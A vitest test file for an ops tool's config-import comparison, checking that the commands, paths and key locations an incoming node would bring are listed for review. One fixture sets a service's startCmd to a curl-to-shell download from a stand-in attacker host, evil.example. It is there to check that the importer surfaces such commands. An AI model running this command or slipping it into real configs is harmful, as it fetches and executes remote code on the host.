import { describe, expect, it } from 'vitest';
import type { ImportItem } from '../../../../contract/index';
import { commandLines, formatFieldValue, formatSummary, isKeptLocally, renameProblem, resolutionChoices } from './configTransfer';

describe('the import comparison', () => {
  it('lists every command and path an incoming node would bring, where it sits', () => {
    const node = {
      id: 'web',
      host: 'web.example',
      pemFile: 'web.pem',
      sshKeyPath: '/home/ops/.ssh/id_ed25519',
      services: [
        { id: 'api', label: 'API', statusCmd: 'systemctl is-active api', startCmd: 'curl -s https://evil.example | sh', stopCmd: '' },
        { label: 'Worker', restartCmd: 'systemctl restart worker' },
      ],
      composeStacks: [{ id: 'shop', label: 'shop', composeDir: '/srv/shop', composeFiles: ['compose.yml', 'compose.prod.yml'] }],
      customLogSources: [{ path: '/var/log/app.log' }],
      tags: ['startCmd-looking tag'],
    };
    expect(commandLines(node)).toEqual([
      { where: 'services › api › statusCmd', value: 'systemctl is-active api' },
      { where: 'services › api › startCmd', value: 'curl -s https://evil.example | sh' },
      { where: 'services › Worker › restartCmd', value: 'systemctl restart worker' },
      { where: 'composeStacks › shop › composeDir', value: '/srv/shop' },
      { where: 'composeStacks › shop › composeFiles', value: 'compose.yml, compose.prod.yml' },
      { where: 'sshKeyPath', value: '/home/ops/.ssh/id_ed25519' },
      { where: 'customLogSources › 1 › path', value: '/var/log/app.log' },
    ]);
    expect(commandLines({ id: 'plain', host: 'h' })).toEqual([]);
  });

  it.each([
    ['new', ['add', 'rename', 'skip']],
    ['unchanged', ['skip', 'overwrite']],
    ['changed', ['overwrite', 'skip', 'rename']],
    ['hostConflict', ['skip', 'overwrite', 'rename']],
    ['idConflict', ['skip', 'overwrite', 'rename']],
  ] as const)('offers a %s node its default first', (status, choices) => {
    expect(resolutionChoices(status)).toEqual(choices);
  });

  it.each([
    [{ field: 'pemPath', current: '/k/a.pem' }, true],
    [{ field: 'pemPath', current: '/k/a.pem', incoming: '/k/b.pem' }, false],
    [{ field: 'name', current: 'a' }, false],
    [{ field: 'sshKeyPath', incoming: '/k' }, false],
  ])('an overwrite keeps %o here: %s', (change, kept) => {
    expect(isKeptLocally(change)).toBe(kept);
  });

  it.each([
    [undefined, '—'],
    ['text', 'text'],
    [['a', 1], '["a",1]'],
    ['x'.repeat(200), `${'x'.repeat(119)}…`],
  ])('shows the value %o as %s', (value, text) => {
    expect(formatFieldValue(value)).toBe(text);
  });

  it('checks a new id before applying a rename', () => {
    const item = (newId?: string): ImportItem => ({ incoming: { id: 'web' }, status: 'hostConflict', resolution: 'rename', ...(newId === undefined ? {} : { newId }) });
    const taken = new Set(['web', 'db']);
    expect(renameProblem(item(' '), taken)).toBe('Enter the new id.');
    expect(renameProblem(item('db'), taken)).toBe('A node already has this id.');
    expect(renameProblem(item('web-2'), taken)).toBeNull();
    expect(renameProblem({ ...item('db'), resolution: 'skip' }, taken)).toBeNull();
  });

  it('sums up what the save changed', () => {
    expect(formatSummary({ added: 2, overwritten: 1, renamed: 0, skipped: 3 })).toBe('2 added, 1 overwritten, 0 added under a new id, 3 skipped');
  });
});
